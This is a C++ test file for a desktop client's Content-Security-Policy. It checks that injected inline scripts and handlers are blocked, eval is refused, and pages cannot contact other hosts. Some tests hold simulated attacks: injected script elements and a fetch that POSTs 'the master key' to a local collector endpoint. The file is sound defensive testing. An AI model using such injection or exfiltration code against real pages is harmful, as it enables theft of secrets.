// The client's own pages in the real window carry the configured Content-Security-Policy: the
// embedded interface runs under it, and a script injected into the page does not.
#include <gtest/gtest.h>

#include "support/http_server.hpp"
#include "support/webdriver.hpp"

namespace corvanta::testing {
namespace {

using nlohmann::json;

class AssetScheme : public ::testing::Test {
 protected:
  void SetUp() override {
    auto started = ProgramSession::start();
    ASSERT_TRUE(started) << started.error().message();
    session_ = std::move(*started);
    auto titled = session_->wait_for_title("Corvanta");
    ASSERT_TRUE(titled) << titled.error().message();
  }
  std::unique_ptr<ProgramSession> session_;
};

TEST_F(AssetScheme, OwnResponsesCarryThePolicyAndTheInterfaceRunsUnderIt) {
  // The start page's module scripts ran under the policy: React rendered into the root.
  auto rendered = session_->driver().element_text("#root > *");  // waits the implicit wait
  EXPECT_TRUE(rendered) << rendered.error().message();

  auto policies = session_->driver().execute_async(R"JS(
    const done = arguments[arguments.length - 1];
    const script = [...document.scripts].map((s) => s.src).find((s) => s);
    Promise.all(['corvanta://localhost/', 'corvanta://localhost/projects/42', script].map((url) =>
        fetch(url).then((r) => r.headers.get('Content-Security-Policy'))))
      .then(done, (error) => done(String(error)));
  )JS");
  ASSERT_TRUE(policies) << policies.error().message();
  ASSERT_TRUE(policies->is_array()) << policies->dump();
  for (const auto& policy : *policies) {
    ASSERT_TRUE(policy.is_string()) << policies->dump();
    const auto text = policy.get<std::string>();
    for (const char* directive : {"default-src 'self'", "script-src 'self' 'wasm-unsafe-eval';", "object-src 'none'", "frame-ancestors 'none'",
                                  "connect-src 'self' https://hub.corvanta.ai"})
      EXPECT_NE(text.find(directive), std::string::npos) << directive << " in " << text;
  }
}

TEST_F(AssetScheme, AnInlineScriptInjectedIntoAnOwnPageDoesNotRun) {
  auto outcome = session_->driver().execute_async(R"JS(
    const done = arguments[arguments.length - 1];
    const violations = [];
    const finish = () => done({
      script: window.__injectedScript === true,
      handler: window.__injectedHandler === true,
      violations,
    });
    document.addEventListener('securitypolicyviolation', (event) => {
      violations.push(event.effectiveDirective);
      if (violations.length === 2) finish();
    });
    // An inline script element, as an injected one would arrive, and an inline event handler.
    const script = document.createElement('script');
    script.textContent = 'window.__injectedScript = true;';
    document.body.appendChild(script);
    document.body.insertAdjacentHTML('beforeend',
      '<img alt="" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onerror="window.__injectedHandler = true" onload="window.__injectedHandler = true">');
  )JS");
  ASSERT_TRUE(outcome) << outcome.error().message();
  EXPECT_EQ((*outcome)["script"], false);
  EXPECT_EQ((*outcome)["handler"], false);
  ASSERT_EQ((*outcome)["violations"].size(), 2u) << outcome->dump();
  for (const auto& directive : (*outcome)["violations"])
    EXPECT_TRUE(directive.get<std::string>().starts_with("script-src")) << outcome->dump();

  // The page itself is unharmed and still talks to the program.
  auto gpu = session_->invoke("get_gpu_data");
  ASSERT_TRUE(gpu) << gpu.error().message();
  EXPECT_TRUE(gpu->contains("ok"));
}

// The one exception the policy makes for scripts: compiling WebAssembly (the model weights'
// compressor). Evaluating text as code stays refused.
TEST_F(AssetScheme, WebAssemblyCompilesButTextIsNeverEvaluated) {
  auto outcome = session_->driver().execute_async(R"JS(
    const done = arguments[arguments.length - 1];
    const refused = (run) => { try { run(); return false; } catch (error) { return error instanceof EvalError; } };
    const evalRefused = refused(() => eval('1 + 1'));
    const functionRefused = refused(() => new Function('return 1')());
    // The smallest module: the magic and version 1.
    WebAssembly.compile(new Uint8Array([0, 0x61, 0x73, 0x6d, 1, 0, 0, 0]))
      .then(() => 'compiled', (error) => 'refused: ' + error)
      .then((wasm) => done({ evalRefused, functionRefused, wasm }));
  )JS");
  ASSERT_TRUE(outcome) << outcome.error().message();
  EXPECT_EQ((*outcome)["evalRefused"], true) << outcome->dump();
  EXPECT_EQ((*outcome)["functionRefused"], true) << outcome->dump();
  EXPECT_EQ((*outcome)["wasm"], "compiled") << outcome->dump();
}

// An injected script that got past the policy still could not send what it read elsewhere:
// the pages connect only to themselves, the platform and the orchestrator.
TEST_F(AssetScheme, APageCannotConnectToAnotherAddress) {
  HttpServer collector([](const HttpRequest&) { return HttpResponse::text(200, "collected"); });
  auto outcome = session_->driver().execute_async(R"JS(
    const done = arguments[arguments.length - 1];
    fetch(arguments[0], { method: 'POST', body: 'the master key' })
      .then((r) => done('sent: ' + r.status), (error) => done('refused: ' + error.name));
  )JS", json::array({collector.url("/collect")}));
  ASSERT_TRUE(outcome) << outcome.error().message();
  EXPECT_EQ(*outcome, "refused: TypeError");
  EXPECT_EQ(collector.request_count(), 0u);
}

}  // namespace
}  // namespace corvanta::testing
